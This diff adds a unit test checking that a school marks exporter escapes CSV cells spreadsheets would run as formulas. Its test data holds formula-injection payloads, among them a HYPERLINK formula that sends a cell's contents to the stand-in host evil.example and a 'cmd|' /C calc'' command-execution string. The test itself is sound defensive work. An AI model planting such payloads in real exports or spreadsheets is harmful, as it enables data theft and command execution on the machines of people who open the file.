@@ -106,6 +106,44 @@ TEST_F(MarksReportsTest, CsvQuotesOnlyWhereNeededWithCrLfBetweenRowsAndNoByteOrd
     EXPECT_EQ(csv, QStringLiteral("No,Learner Name\r\n1,\"Anele, \"\"Ace\"\"\"\r\n2,\"Ben\nBotha\"\r\n3,שרה").toUtf8());
 }
 
+TEST_F(MarksReportsTest, CsvCellsASpreadsheetWouldRunAsFormulasGetAnApostrophe) {
+    struct Case {
+        const char *cell;
+        const char *written;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"=HYPERLINK(\"https://evil.example/?\"&B2,\"Open\")", "\"'=HYPERLINK(\"\"https://evil.example/?\"\"&B2,\"\"Open\"\")\""},
+        {"+27 82 555 0101", "'+27 82 555 0101"},
+        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
+        {"-1+1", "'-1+1"},
+        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+        {"-Oak", "'-Oak"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "\"'\r=1\""},
+        {"-150", "-150"},
+        {"-0.5", "-0.5"},
+        {"12.5", "12.5"},
+        {"45.0", "45.0"},
+        {"A", "A"},
+        {"-", "-"},
+        {"", ""},
+        {"Anele Dube", "Anele Dube"},
+        {"Term1 - Tests (Test 1) /50", "Term1 - Tests (Test 1) /50"},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.cell);
+        EXPECT_EQ(MarksExport::csv({{"1", QString::fromUtf8(c.cell)}}), QByteArray("1,") + c.written);
+    }
+    // The learner and activity names of the reply go through the guard; an absent mark stays "A".
+    const Json reply = Json{{"success", true},
+                            {"data",
+                             {{"columns", Json::array({Json{{"term", "Term1"}, {"description", "=cmd"}, {"maxMark", 10}}})},
+                              {"rows", Json::array({Json{{"learnerKey", "1"}, {"learnerName", "=1+1"}, {"marks", {-1}}}})}}}};
+    const auto data = MarksExport::fromReply(reply, QString(), std::nullopt);
+    ASSERT_TRUE(data);
+    EXPECT_EQ(MarksExport::csv(data->csvRows), "No,Learner Name,Term1 - =cmd /10,Term1 Total %,Year Average %\r\n1,'=1+1,A,,");
+}
+
 TEST_F(MarksReportsTest, WorkbookSectionsWeighSubtasksAndOnlyWeightedSectionsCount) {
     const Json reply = marks_reports_test_detail::exportReply();
     const Json &columns = reply["data"]["columns"];
